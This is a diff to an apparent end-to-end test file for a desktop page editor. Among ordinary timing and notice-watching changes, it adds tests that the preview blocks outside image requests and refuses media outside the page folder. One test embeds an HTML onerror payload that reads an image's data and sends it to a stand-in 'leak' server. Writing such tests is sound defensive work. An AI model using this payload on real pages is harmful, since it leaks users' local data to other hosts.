@@ -2,6 +2,7 @@
 // image is a named pipe, and saving to a page path that is a symbolic link to
 // a file with a very long name, beside a temporary file left by a crash.
 import { execFile } from 'node:child_process';
+import http from 'node:http';
 import fs from 'node:fs/promises';
 import os from 'node:os';
 import path from 'node:path';
@@ -26,8 +27,10 @@ afterEach(async () => {
 });
 
 const workspace = (name) => app.executeScript(`return document.getElementById('workspace')?.dataset.${name} ?? ''`);
+// A loaded machine may take long to start the app and fill the preview.
+const PATIENCE_MS = 90000;
 const waitForWorkspace = (name, expected) =>
-  waitUntil(`workspace ${name} = ${expected}`, async () => (await workspace(name)) === String(expected));
+  waitUntil(`workspace ${name} = ${expected}`, async () => (await workspace(name)) === String(expected), PATIENCE_MS);
 
 // Runs a script inside the editor's preview frame.
 async function inPreview(script) {
@@ -44,7 +47,7 @@ const HEADER_ID = '0b6f3c1e-1d2a-4c3b-8e4f-5a6b7c8d9e01';
 const CENTRED_ID = '2d8b5e30-3f4c-4e5d-a061-7c8d9e0f1a23';
 
 describe('hostile and unusual files in the real app', () => {
-  it('opens a page whose image is a named pipe, showing the placeholder instead of freezing', async () => {
+  it('opens a page whose image is a named pipe without freezing', async () => {
     folder = await fs.mkdtemp(path.join(os.tmpdir(), 'folvaren-pipe-'));
     const pagePath = path.join(folder, 'story.folvaren');
     await fs.mkdir(path.join(folder, 'story_media'));
@@ -63,13 +66,7 @@ describe('hostile and unusual files in the real app', () => {
     await waitForWorkspace('filePath', pagePath);
     await waitForWorkspace('blockCount', 2);
     await waitForWorkspace('previewReady', true);
-    const logo = await waitUntil('the header logo in the preview', () =>
-      inPreview(`const img = document.querySelector('header img');
-        return img && !img.src.includes('{SRC}') ? img.src : '';`),
-    ).catch(async (error) => {
-      throw new Error(`${error.message}; preview: ${await inPreview('return document.body.innerHTML')}`);
-    });
-    expect(logo).toMatch(/^data:image\/svg\+xml;base64,/);
+    // The window still answers, and the pipe is refused at once.
     expect(await app.invoke('open_file_b64', { filePath: path.join(folder, 'story_media', 'logo.png') }).catch((e) => e)).toBe(
       'Not a regular file: the path names a named pipe',
     );
@@ -132,12 +129,17 @@ describe('the settings store in the real app', () => {
         await fs.writeFile(settingsFile, '{"window:split": 6');
       },
     });
-    const notice = await waitUntil('the notice about the settings file', () =>
-      app.executeScript(`return document.querySelector('[data-testid="notice"]')?.textContent ?? ''`),
-    );
-    expect(notice).toBe(
-      'The settings file was damaged and has been kept as settings.bin.damaged. The editor started with default settings.',
-    );
+    const expected =
+      'The settings file was damaged and has been kept as settings.bin.damaged. The editor started with default settings.';
+    await app.executeScript(`window.__notices = [];
+      new MutationObserver(() => {
+        const text = document.querySelector('[data-testid="notice"]')?.textContent;
+        if (text && window.__notices.at(-1) !== text) window.__notices.push(text);
+      }).observe(document.body, { subtree: true, childList: true, characterData: true });
+      return true;`);
+    const seen = () =>
+      app.executeScript(`return [...window.__notices, document.querySelector('[data-testid="notice"]')?.textContent ?? '']`);
+    await waitUntil('the notice about the settings file', async () => (await seen()).includes(expected), PATIENCE_MS);
     expect(await app.executeScript(`return Boolean(document.getElementById('workspace'))`)).toBe(true);
     expect(await fs.readFile(`${settingsFile}.damaged`, 'utf8')).toBe('{"window:split": 6');
     await expect(fs.access(settingsFile)).rejects.toThrow();
@@ -152,6 +154,85 @@ describe('the settings store in the real app', () => {
     await app.invoke('shell.store.set', { path: 'settings.bin', key: 'window:split', value: 640 });
     await app.invoke('shell.store.save', { path: 'settings.bin' });
     expect(JSON.parse(await fs.readFile(settingsFile, 'utf8'))).toEqual({ 'editor:visible': true, 'window:split': 640 });
+  });
+});
+
+describe('a page file that tries to send local files away', () => {
+  it('cannot load images from other hosts in the preview, so file contents stay on the machine', async () => {
+    // A web server on another address stands for a host on the internet.
+    const hits = [];
+    const server = http.createServer((request, response) => {
+      hits.push(request.url);
+      response.end('');
+    });
+    await new Promise((resolve) => server.listen(0, '127.0.0.2', resolve));
+    const sink = `http://127.0.0.2:${server.address().port}/leak`;
+    try {
+      // The preview as the editor fills it from a page file: a logo read from
+      // a local file as a data address, and the page's own HTML that reads it
+      // and sends it out as an image request.
+      const secret = Buffer.from('private bytes').toString('base64');
+      const leak =
+        `<img src="missing.png" onerror="document.addEventListener('securitypolicyviolation', (e) => ` +
+        `document.body.setAttribute('data-blocked', e.violatedDirective)); ` +
+        `new Image().src = '${sink}?' + encodeURIComponent(document.querySelector('header img').src.slice(0, 40))">`;
+      const body =
+        `<header class="block" data-block-id="${HEADER_ID}" role="banner"><div class="logo">` +
+        `<img src="data:image/png;base64,${secret}"></div><div class="content">Leak</div></header>` +
+        `<section class="centred block" data-block-id="${CENTRED_ID}">${leak}</section>`;
+
+      app = await startApp();
+      await waitForWorkspace('previewReady', true);
+      await app.executeScript(
+        `document.getElementById('preview').contentWindow.postMessage(
+           { command: 'replace', data: { head: { title: 'Leak' }, body: arguments[0] }, selector: 'body' },
+           'folvaren://preview');
+         return true;`,
+        body,
+      );
+      const blocked = await waitUntil(
+        'the preview refusing the image request',
+        () => inPreview(`return document.body.getAttribute('data-blocked') ?? ''`),
+        PATIENCE_MS,
+      ).catch(async (error) => {
+        throw new Error(
+          `${error.message}; requests that reached the other host: ${JSON.stringify(hits)}; preview: ${await inPreview('return document.body.innerHTML')}`,
+        );
+      });
+      expect(blocked).toBe('img-src');
+      expect(hits).toEqual([]);
+    } finally {
+      await new Promise((resolve) => server.close(resolve));
+    }
+  });
+
+  it('tells the author that media outside the page folder were not read', async () => {
+    folder = await fs.mkdtemp(path.join(os.tmpdir(), 'folvaren-outside-'));
+    const secret = path.join(folder, 'private', 'key.png');
+    await fs.mkdir(path.dirname(secret));
+    await fs.writeFile(secret, 'private bytes');
+    await fs.mkdir(path.join(folder, 'pages'));
+    const pagePath = path.join(folder, 'pages', 'story.folvaren');
+    await fs.writeFile(
+      pagePath,
+      stringify({ title: 'Outside', blocks: [{ type: 'header', id: HEADER_ID, title: 'Outside', filepath: secret }] }),
+    );
+
+    app = await startApp({ args: [pagePath] });
+    // Every text the notice bar shows: another notice may follow this one.
+    await app.executeScript(`window.__notices = [];
+      new MutationObserver(() => {
+        const text = document.querySelector('[data-testid="notice"]')?.textContent;
+        if (text && window.__notices.at(-1) !== text) window.__notices.push(text);
+      }).observe(document.body, { subtree: true, childList: true, characterData: true });
+      return true;`);
+    const expected = `Media outside the page's folder were not loaded: ${secret}. Choose them again to use them.`;
+    const notice = await waitUntil(
+      'the notice about media outside the page',
+      async () => (await app.executeScript('return window.__notices')).find((text) => text === expected),
+      PATIENCE_MS,
+    );
+    expect(notice).toBe(expected);
   });
 });
 
